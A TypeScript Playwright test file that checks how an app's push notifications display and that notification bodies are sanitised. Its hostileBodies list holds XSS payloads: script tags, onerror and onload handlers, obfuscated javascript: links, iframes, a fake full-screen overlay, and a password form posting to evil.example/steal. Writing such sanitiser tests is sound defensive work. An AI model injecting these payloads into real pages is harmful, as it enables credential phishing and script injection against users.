import { tmpdir } from 'node:os';
import { expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { backend } from './support/backend';
import { PHONE_VIEWPORT, setupBrowser, TABLET_VIEWPORT, shoot } from './support/browser';
import { signInByOutletId } from './support/sign_in';

const browser = setupBrowser();

async function signedInHome(viewport: { width: number; height: number }): Promise<Page> {
  const { page } = await browser.openApp('/', { viewport });
  await signInByOutletId(page);
  return page;
}

type Hook = { deliver(data: object): void; tap(data: object): void };

/** Messages as the messaging service would hand them to the app; the browser build has no push service. */
function push(page: Page, action: 'deliver' | 'tap', data: Record<string, string>): Promise<void> {
  return page.evaluate(
    ([a, d]) => (window as unknown as { pushMessagingTestHook: Hook }).pushMessagingTestHook[a](d),
    [action, data] as const,
  );
}

const card = (page: Page, heading: string) => page.getByRole('article', { name: heading });

it.each([
  ['a phone', PHONE_VIEWPORT],
  ['a tablet', TABLET_VIEWPORT],
])(
  'on %s a pushed message shows its banner, its tap lists the notifications, and a tapped card reads as read',
  async (_n, viewport) => {
    const page = await signedInHome(viewport);
    const message = {
      title: 'Weekend offers',
      body: 'Up to 20% off',
      category: 'custom',
      info: '{"notificationId":"NT-1002"}',
    };
    await push(page, 'deliver', message);
    const banner = page.getByRole('status', { name: 'Notification' });
    await banner.getByText('Up to 20% off').waitFor();

    // A tap on the message while the app runs opens the list; the tapped one is read from then on.
    await push(page, 'tap', message);
    await card(page, 'Fresh arrivals').waitFor();
    await expect
      .poll(() =>
        page.getByRole('article').evaluateAll((cards) => cards.map((c) => c.getAttribute('aria-label'))),
      )
      .toEqual(['Fresh arrivals', 'Weekend offers', 'How to order faster']);
    expect(await card(page, 'Weekend offers').getByLabel('Unread').count()).toBe(0);
    expect(await card(page, 'Fresh arrivals').getByLabel('Unread').count()).toBe(1);
    // The description's markup is kept, its scripts are not.
    expect(await card(page, 'Fresh arrivals').locator('b').textContent()).toBe('new range');
    expect(await card(page, 'Fresh arrivals').locator('script, [onerror]').count()).toBe(0);
    expect(
      await card(page, 'Fresh arrivals').locator('img[src="/assets/images/prakto_banner.png"]').count(),
    ).toBe(1);
    expect(await card(page, 'Weekend offers').getByRole('button', { name: 'Carousel picture' }).count()).toBe(
      1,
    );

    // An unsafe link does nothing.
    const pages = page.context().pages().length;
    await card(page, 'Weekend offers').getByRole('button', { name: 'Unsafe link' }).click();
    await page.waitForTimeout(300);
    expect(await page.title()).not.toBe('pwned');
    expect(page.context().pages()).toHaveLength(pages);
    await card(page, 'Fresh arrivals').waitFor();

    await card(page, 'Fresh arrivals').click();
    // The order page, whatever it shows by now.
    await page.waitForURL(/\/OrderScreen\?feature=allProduct$/);
    // The report follows the navigation; it may still be on its way.
    await expect
      .poll(async () =>
        (await backend.requests({ method: 'PUT', path: '/v1/app/notification' })).map((r) => r.body),
      )
      .toEqual([{ deliveryStatus: 'SUCCESS', id: 'NT-1001', recipient: 'R1001' }]);

    await page.goBack();
    await card(page, 'Fresh arrivals').waitFor();
    await expect.poll(() => card(page, 'Fresh arrivals').getByLabel('Unread').count()).toBe(0);
    expect(await page.title()).not.toBe('pwned');
  },
);

/** Message bodies as a sender might write them, each the description of one notification. */
const hostileBodies: [string, string][] = [
  ['Script', `<p>Script</p><script>document.title='pwned'</script>`],
  ['Onerror', `<img src="https://cdn.example/x.png" onerror="document.title='pwned'">Picture`],
  [
    'Javascript links',
    `<a href="javascript:document.title='pwned'">plain</a> <a href="JaVaScRiPt:document.title='pwned'">mixed</a>` +
      ` <a href="java&#9;script:document.title='pwned'">tab</a> <a href="&#106;avascript:document.title='pwned'">entity</a>` +
      ` <a href=" javascript:document.title='pwned'">blank</a> <a href="/homeScreen/cart">in place</a>`,
  ],
  [
    'Password form',
    `<form action="https://evil.example/steal" method="post"><input type="password" name="p">` +
      `<button>Sign in</button></form>Form`,
  ],
  ['Overlay', `<div style="position:fixed;inset:0;z-index:9999;background:#fff">Session expired</div>`],
  ['Svg script', `<svg onload="document.title='pwned'"><script>document.title='pwned'</script></svg>Vector`],
  [
    'Frames',
    `<iframe src="https://evil.example/"></iframe><object data="https://evil.example/x"></object>Frame`,
  ],
  ['Style element', `<style>body{display:none}</style>Styled`],
  [
    'Allowed markup',
    `<p>Try <b>new</b> <em>soaps</em><br>today</p><ul><li>one</li></ul>` +
      `<a href="https://shop.example/offer">See offer</a>`,
  ],
];

it('a notification body shows text, emphasis, lists, pictures and https links only, and its links open outside', async () => {
  await backend.override({
    method: 'GET',
    path: '/v1/app/notification',
    body: {
      features: hostileBodies.map(([subject, description], i) => ({
        id: `NT-H${i}`,
        recipient: 'R1001',
        creationTime: '2024-06-03T09:30:00.000Z',
        category: '',
        body: { payload: { subject, description, blobKey: '' } },
      })),
    },
  });
  const page = await signedInHome({ width: 360, height: 640 });
  await push(page, 'tap', { title: 'x', body: 'x', category: 'custom' });
  await card(page, 'Allowed markup').waitFor();

  const findings = await page.getByTestId('notification-description').evaluateAll((bodies) =>
    bodies.map((body) => {
      const all = Array.from(body.querySelectorAll('*'));
      return {
        forbidden: body.querySelectorAll(
          'script, style, form, input, button, textarea, select, iframe, object, embed, svg, link, meta',
        ).length,
        withStyleOrHandler: all.filter((e) =>
          Array.from(e.attributes).some((a) => a.name === 'style' || a.name.startsWith('on')),
        ).length,
        placed: all.filter((e) => ['fixed', 'absolute', 'sticky'].includes(getComputedStyle(e).position))
          .length,
        links: Array.from(body.querySelectorAll('a[href]')).map((a) => a.getAttribute('href')),
      };
    }),
  );
  expect(findings).toHaveLength(hostileBodies.length);
  for (const found of findings)
    expect(found).toMatchObject({ forbidden: 0, withStyleOrHandler: 0, placed: 0 });
  expect(findings.flatMap((f) => f.links)).toEqual(['https://shop.example/offer']);
  const allowed = card(page, 'Allowed markup');
  expect(await allowed.locator('b, em, li, br').count()).toBe(4);
  expect(await card(page, 'Onerror').locator('img[src="https://cdn.example/x.png"]').count()).toBe(1);
  await shoot(page, 'notification-bodies-360x640', { dir: tmpdir() });

  // A link without an https address does nothing; an https one opens outside the app, never in place.
  const where = page.url();
  const pages = page.context().pages().length;
  await card(page, 'Javascript links').getByText('plain').click();
  await card(page, 'Javascript links').getByText('in place').click();
  await page.waitForTimeout(300);
  expect([page.url(), page.context().pages().length]).toEqual([where, pages]);
  const opened = page.context().waitForEvent('page');
  await allowed.getByText('See offer').click();
  await opened;
  expect(page.url()).toBe(where);
  expect(await page.title()).not.toBe('pwned');
});
